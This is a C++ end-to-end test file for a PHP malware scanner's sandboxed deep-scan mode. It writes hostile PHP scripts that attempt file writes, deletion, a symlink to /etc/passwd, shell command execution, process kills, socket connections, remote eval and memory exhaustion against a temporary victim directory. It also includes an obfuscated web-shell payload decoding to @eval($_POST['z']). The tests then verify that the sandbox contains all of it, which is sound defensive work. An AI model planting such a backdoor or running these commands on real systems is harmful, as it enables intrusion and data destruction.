// qx deepscan end to end: PHP files run in the sandboxed -stdin children of
// a copy of the built binary. Hostile scripts try to write, connect, start
// processes, signal and exhaust memory; none of it may touch the host, and
// the scan completes with each script run to its end.
#include <arpa/inet.h>
#include <fcntl.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <map>
#include <nlohmann/json.hpp>

#include "support/run_process.h"
#include "support/sqlite_rows.h"
#include "support/test_support.h"
#include "util/child_process.h"
#include "util/codec.h"

namespace qx {
namespace {

namespace fs = std::filesystem;

// Builds @eval($_POST['z']); from character codes at run time: invisible to
// rules on the file, plain in the decoded output.
const char kPayload[] = R"(
function qx_probe_build($list) { $s = ''; foreach ($list as $c) { $s .= chr($c); } return $s; }
eval(qx_probe_build(array(64, 101, 118, 97, 108, 40, 36, 95, 80, 79, 83, 84, 91, 39, 122, 39, 93, 41, 59)));
)";

// Gives each test its own copy of the binary, whose data.db is read from beside it, and a victim
// directory outside the scanned www tree. Hostile scripts aim at the victim, and the tests then
// compare it with the state made in SetUp.
class DeepscanE2ETest : public testing::Test {
 protected:
  void SetUp() override {
    fs::create_directories(bin_dir());
    fs::copy_file(test::QxBinary(), bin_dir() / "qx");
    fs::create_directories(victim());
    tmp_.Write("victim/existing", "original");
    // Sets mode 0640 explicitly, so the later permission check does not depend on the runner's
    // umask and a script's chmod to 0777 would be seen.
    fs::permissions(victim() / "existing", fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read);
  }
  fs::path bin_dir() const { return tmp_.path() / "bin"; }
  fs::path victim() const { return tmp_.path() / "victim"; }

  test::ProcessResult Qx(const std::vector<std::string>& args, std::map<std::string, std::string> env = {}) {
    std::vector<std::string> argv = {(bin_dir() / "qx").string()};
    argv.insert(argv.end(), args.begin(), args.end());
    test::RunOptions opts;
    // The cloud address is a loopback port where no service is expected, which keeps these runs
    // off the real network. Entries in env are applied afterwards and so override these defaults.
    opts.env = {{"QX_LANG", "en-US"}, {"QX_CLOUD_DOMAIN", "http://127.0.0.1:1"}};
    for (auto& [k, v] : env) opts.env[k] = v;
    opts.cwd = tmp_.path().string();
    return test::RunProcess(argv, opts);
  }

  // filepath -> decoded match data of each black row.
  std::map<std::string, std::vector<std::string>> BlackRows() {
    std::map<std::string, std::vector<std::string>> rows;
    for (const auto& row : test::QueryColumns(bin_dir() / "data.db", "SELECT filepath, malicious_data FROM tbl_b")) {
      // The key is created before the match data is parsed, so a black file with empty or
      // unreadable data still appears, with an empty list. A lookup by path therefore tells
      // whether the file is black at all.
      auto& list = rows[row[0]];
      // With exceptions turned off, invalid JSON gives a discarded value, which is_array()
      // rejects, so a bad row adds no matches instead of ending the test with an exception.
      auto matches = nlohmann::json::parse(row[1].empty() ? "[]" : row[1], nullptr, false);
      if (matches.is_array())
        for (const auto& m : matches)
          if (m.contains("Data")) {
            auto raw = Base64Decode(m["Data"].get<std::string>());
            if (raw.ok()) list.push_back(*raw);
          }
    }
    return rows;
  }

  // Black only on text the file does not contain: the verdict came from the
  // decoded output, so the script ran.
  void ExpectDecodedVerdict(const std::map<std::string, std::vector<std::string>>& rows, const std::string& rel) {
    auto it = rows.find(rel);
    // A fatal assertion leaves only this helper, before the end iterator can be dereferenced; the
    // calling test goes on to its next file.
    ASSERT_NE(it, rows.end()) << rel << " not black";
    // The path serves both as the database key and as a location under the temporary directory,
    // because the scan runs from there. For kPayload the source holds the codes 64, 101, 118, 97,
    // 108, whereas the decoded output holds the text @eval, so a match on that text cannot be
    // found in the source.
    std::string source = test::ReadFile(tmp_.path() / rel);
    bool decoded_only = false;
    for (const auto& data : it->second)
      if (!data.empty() && source.find(data) == std::string::npos) decoded_only = true;
    EXPECT_TRUE(decoded_only) << rel << ": the match is in the file itself";
  }

  test::TempDir tmp_;
};

// Returns a listening descriptor that the caller owns and stores its port in *port, or returns -1
// and leaves *port alone.
int ListenOnLoopback(int* port) {
  // Non-blocking, so that the accept() at the end of a test returns at once when nobody has
  // connected. Close-on-exec keeps the scanner from inheriting the listener.
  int fd = socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
  sockaddr_in addr{};
  addr.sin_family = AF_INET;
  addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  // sin_port is still zero here, so the kernel picks a free port and parallel runs do not collide.
  // Once listen() succeeds, the kernel queues connections by itself, so one made during the scan
  // is still waiting when the test calls accept() afterwards.
  if (fd < 0 || bind(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr) != 0 || listen(fd, 16) != 0) return -1;
  socklen_t len = sizeof addr;
  // Reads back the port the kernel chose; addr held zero until now.
  getsockname(fd, reinterpret_cast<sockaddr*>(&addr), &len);
  *port = ntohs(addr.sin_port);
  return fd;
}

TEST_F(DeepscanE2ETest, HostileScriptsRunWithoutEffectOnTheHost) {
  int port = 0;
  UniqueFd listener(ListenOnLoopback(&port));
  ASSERT_TRUE(listener.valid());
  // A living target for the kill attempts in processes.php. Its 60 seconds have to outlast the
  // scan, or its normal exit would look like a successful kill.
  auto helper = ChildProcess::Start({"/bin/sleep", "60"}, ChildOptions{.pipe_stdout = false});
  ASSERT_TRUE(helper.ok());
  const std::string v = victim().string();
  const std::string p = std::to_string(port);
  const std::string pid = std::to_string(helper->pid());

  tmp_.Write("www/writes.php", "<?php\n"
             "file_put_contents('" + v + "/fpc', 'x');\n"
             "$f = @fopen('" + v + "/fopen', 'w'); if ($f) fwrite($f, 'x');\n"
             "$f = @fopen('" + v + "/existing', 'a+'); if ($f) { @fwrite($f, 'x'); @ftruncate($f, 0); }\n"
             "try { $o = new SplFileObject('" + v + "/spl', 'w'); $o->fwrite('x'); } catch (Throwable $e) {}\n"
             "try { $o = new SplFileObject('" + v + "/existing', 'r+'); $o->fwrite('x'); } catch (Throwable $e) {}\n"
             "$g = @gzopen('" + v + "/gz', 'w'); if ($g) { gzwrite($g, 'x'); gzclose($g); }\n"
             "@error_log('x', 3, '" + v + "/errlog');\n"
             "@copy('" + v + "/existing', '" + v + "/copied');\n"
             "@rename('" + v + "/existing', '" + v + "/renamed');\n"
             "@unlink('" + v + "/existing');\n"
             "@mkdir('" + v + "/dir');\n"
             "@touch('" + v + "/touched');\n"
             "@chmod('" + v + "/existing', 0777);\n"
             "@symlink('/etc/passwd', '" + v + "/link');\n"
             "@tempnam('" + v + "', 'tmp'); @tmpfile();\n"
             "for ($i = 0; $i < 16; $i++) { try { $o = new SplFileObject(\"php://fd/$i\", 'w'); @$o->fwrite('GARBAGE'); } "
             "catch (Throwable $e) {} }\n"
             "try { $o = new SplFileObject('php://stdout', 'w'); @$o->fwrite('GARBAGE'); } catch (Throwable $e) {}\n" +
             kPayload);
  // Each client call aims at the test's own listener, so a connection that got through would be
  // left in its queue.
  tmp_.Write("www/network.php", "<?php\n"
             "@fsockopen('127.0.0.1', " + p + ");\n"
             "@pfsockopen('127.0.0.1', " + p + ");\n"
             "@stream_socket_client('tcp://127.0.0.1:" + p + "');\n"
             "@file_get_contents('http://127.0.0.1:" + p + "/');\n"
             "@fopen('http://127.0.0.1:" + p + "/', 'r');\n"
             "try { new SplFileObject('http://127.0.0.1:" + p + "/'); } catch (Throwable $e) {}\n"
             "@stream_socket_server('tcp://127.0.0.1:0');\n"
             "@gethostbyname('localhost');\n"
             "@mail('root@localhost', 'subject', 'body');\n"
             "@syslog(LOG_ERR, 'x');\n" +
             kPayload);
  // Each way of starting a process touches a file with its own name in the victim directory, so a
  // leftover name tells which call got out. The first command and posix_kill also aim at the
  // helper process.
  tmp_.Write("www/processes.php", "<?php\n"
             "@system('touch " + v + "/system; kill -9 " + pid + "');\n"
             "@exec('touch " + v + "/exec');\n"
             "@shell_exec('touch " + v + "/shell_exec');\n"
             "@`touch " + v + "/backtick`;\n"
             "@passthru('touch " + v + "/passthru');\n"
             "$p = @proc_open('touch " + v + "/proc_open', array(), $pipes);\n"
             "$h = @popen('touch " + v + "/popen', 'r');\n"
             "@pcntl_exec('/usr/bin/touch', array('" + v + "/pcntl_exec'));\n"
             "@pcntl_fork();\n"
             "if (function_exists('posix_kill')) @posix_kill(" + pid + ", 9);\n" +
             kPayload);
  // Payload first: exhausting memory ends these scripts.
  tmp_.Write("www/memory.php", std::string("<?php\n") + kPayload + "$s = str_repeat('x', 1 << 30);\n");
  // Grows in blocks of 1 MiB until something stops it, while memory.php asks for 1 GiB in a single
  // string, so both gradual and sudden exhaustion are covered.
  tmp_.Write("www/memory_loop.php",
             std::string("<?php\n") + kPayload + "$a = array(); while (true) { $a[] = str_repeat('y', 1 << 20); }\n");

  auto r = Qx({"deepscan", "www"}, {{"QX_PHPDEEP_BATCH", "2"}});
  // Status 0 shows that scripts running out of memory do not bring down the scan itself.
  ASSERT_EQ(r.status, 0) << r.err;

  auto rows = BlackRows();
  for (const char* rel : {"www/writes.php", "www/network.php", "www/processes.php", "www/memory.php",
                          "www/memory_loop.php"})
    ExpectDecodedVerdict(rows, rel);

  // The victim directory holds exactly what it held.
  std::vector<std::string> names;
  // Directory order is unspecified, which does not matter while exactly one name is expected.
  for (const auto& e : fs::directory_iterator(victim())) names.push_back(e.path().filename().string());
  EXPECT_EQ(names, std::vector<std::string>{"existing"});
  EXPECT_EQ(test::ReadFile(victim() / "existing"), "original");
  EXPECT_EQ(fs::status(victim() / "existing").permissions() & fs::perms::all,
            fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read);
  // Nobody connected, and the helper process lives.
  EXPECT_LT(accept(listener.get(), nullptr, nullptr), 0);
  // EAGAIN means that the queue was empty; another error would mean that the listener itself had
  // failed and that the check above proved nothing. errno has to be read before another call can
  // change it.
  EXPECT_EQ(errno, EAGAIN);
  // Signal 0 below only asks whether the process exists, and a killed child that has not been
  // reaped would still pass. TryWait() rules that case out, since it would report the exit.
  EXPECT_FALSE(helper->TryWait().has_value());
  EXPECT_EQ(kill(helper->pid(), 0), 0);
}

// The stand-ins for what is missing or kept from happening (undefined
// functions and classes, writes shown instead of made, remote content,
// uncalled functions called on a replay, the script's own directory) give
// no way out either.
TEST_F(DeepscanE2ETest, StandInsGiveNoWayOut) {
  int port = 0;
  UniqueFd listener(ListenOnLoopback(&port));
  ASSERT_TRUE(listener.valid());
  const std::string v = victim().string();
  const std::string p = std::to_string(port);
  // The attempts cover missing classes and functions, names built at run time, a dropped file that
  // is then included, remote content passed to eval, and code that nothing calls. The payload
  // again comes last, so a verdict shows that the script survived all of them.
  const std::string stubs = "<?php\n"
      "$w = new COM('WScript.Shell'); $w->exec('touch " + v + "/com'); $w->Run('touch " + v + "/run');\n"
      "$d = new DOMDocument(); $d->save('" + v + "/dom'); $d->loadHTMLFile('http://127.0.0.1:" + p + "/');\n"
      "$pdo = new PDO('sqlite:" + v + "/db.sqlite'); $pdo->exec('CREATE TABLE t(x)');\n"
      "DarareMissingClass::system('touch " + v + "/static');\n"
      "darare_stub_call('system', array('touch " + v + "/direct'));\n"
      "@darare_missing_function('touch " + v + "/missing');\n"
      "@no_such_function('" + v + "/undefined');\n"
      "$f = 'no_such_' . 'either'; @$f('" + v + "/dynamic');\n"
      "file_put_contents('" + v + "/dropped.php', '<?php touch(\"" + v + "/ran\");');\n"
      "include '" + v + "/dropped.php';\n"
      "file_put_contents('relative.php', 'x'); @mkdir('reldir');\n"
      "@require '" + v + "/nosuch.php';\n"
      "@eval(file_get_contents('http://127.0.0.1:" + p + "/payload'));\n"
      "$c = curl_init('http://127.0.0.1:" + p + "/'); @eval(curl_exec($c));\n"
      "@openssl_decrypt('x', 'aes-128-cbc', 'k');\n"
      "function never_called($a) { @file_put_contents('" + v + "/uncalled', $a); @touch('" + v + "/uncalled2'); "
      "@system('touch " + v + "/uncalled3'); }\n"
      "class Unseen { function m() { @mkdir('" + v + "/method'); @unlink('" + v + "/existing'); } }\n"
      "if (@$_POST['gate'] === 'never') { @rename('" + v + "/existing', '" + v + "/gone'); }\n" +
      std::string(kPayload);
  tmp_.Write("www/stubs.php", stubs);
  // The same script under a second extension, so that both file types have to run in the sandbox
  // and produce a decoded verdict.
  tmp_.Write("www/stubs.inc", stubs);

  auto r = Qx({"deepscan", "www"}, {{"QX_PHPDEEP_BATCH", "2"}});
  ASSERT_EQ(r.status, 0) << r.err;

  auto rows = BlackRows();
  ExpectDecodedVerdict(rows, "www/stubs.php");
  ExpectDecodedVerdict(rows, "www/stubs.inc");
  std::vector<std::string> names;
  for (const auto& e : fs::directory_iterator(victim())) names.push_back(e.path().filename().string());
  EXPECT_EQ(names, std::vector<std::string>{"existing"});
  EXPECT_EQ(test::ReadFile(victim() / "existing"), "original");
  std::vector<std::string> www;
  // The script also writes relative.php and reldir by relative path, so its own directory must be
  // listed as well as the victim. The names are sorted because directory order is unspecified and
  // two are expected.
  for (const auto& e : fs::directory_iterator(tmp_.path() / "www")) www.push_back(e.path().filename().string());
  std::sort(www.begin(), www.end());
  EXPECT_EQ(www, (std::vector<std::string>{"stubs.inc", "stubs.php"}));
  // The remote loads and the curl call in the script aimed at this listener, so an empty queue
  // means that their content was never really fetched.
  EXPECT_LT(accept(listener.get(), nullptr, nullptr), 0);
  EXPECT_EQ(errno, EAGAIN);
}

TEST_F(DeepscanE2ETest, DecodedPayloadIsFoundOnlyByDeepscan) {
  // The payload is the whole script here, with no hostile calls around it, so this is the plain
  // case of a verdict that depends on running the file.
  tmp_.Write("www/hidden.php", std::string("<?php\n") + kPayload);
  tmp_.Write("www/plain.php", "<?php echo 'nothing here';\n");
  auto r = Qx({"deepscan", "www"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_NE(r.out.find("deep scan mode is activated"), std::string::npos) << r.out;
  auto rows = BlackRows();
  ExpectDecodedVerdict(rows, "www/hidden.php");
  // count() is used because operator[] would insert the missing path and hide the difference.
  EXPECT_EQ(rows.count("www/plain.php"), 0u);
}

// A child started by another program refuses to serve.
TEST_F(DeepscanE2ETest, ChildOfAnotherProgramRefuses) {
  // The test runner is the parent here, not a scanner. The refusal still exits with 0, so only the
  // message on stderr reveals it, and stdout must stay empty.
  auto r = Qx({"-stdin"});
  EXPECT_EQ(r.status, 0);
  EXPECT_NE(r.err.find("[main] stdin verify error 7"), std::string::npos) << r.err;
  EXPECT_EQ(r.out, "");
}

}  // namespace
}  // namespace qx
